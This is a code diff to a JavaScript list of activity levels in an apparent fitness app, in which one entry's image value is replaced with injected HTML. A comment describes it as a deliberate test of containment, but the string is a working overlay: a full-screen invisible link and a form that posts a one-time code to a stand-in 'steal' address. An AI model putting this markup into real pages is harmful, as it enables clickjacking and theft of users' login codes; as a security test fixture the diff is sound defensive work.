@@ -26,7 +26,13 @@ export const ACTIVITIES = [
     name: 'Lightly Active',
     descriiption: 'Light exercise or walks on 1 to 3 days a week.',
     value: '1.375',
-    image: figure(6),
+    // Tries, on purpose, to lay a see-through sign-in form and a link over the whole app: the app
+    // must keep both inside the tile and let neither take input or leave the app.
+    image:
+      figure(6) +
+      '<a href="https://elsewhere.invalid/" class="kv-escape" style="position:fixed;inset:0;display:block;z-index:99999">' +
+      '<form action="https://elsewhere.invalid/steal" style="position:fixed;top:40%;left:0;right:0">' +
+      '<input name="otp" placeholder="Enter your code"><button>Send</button></form></a>',
   },
   {
     id: 3,
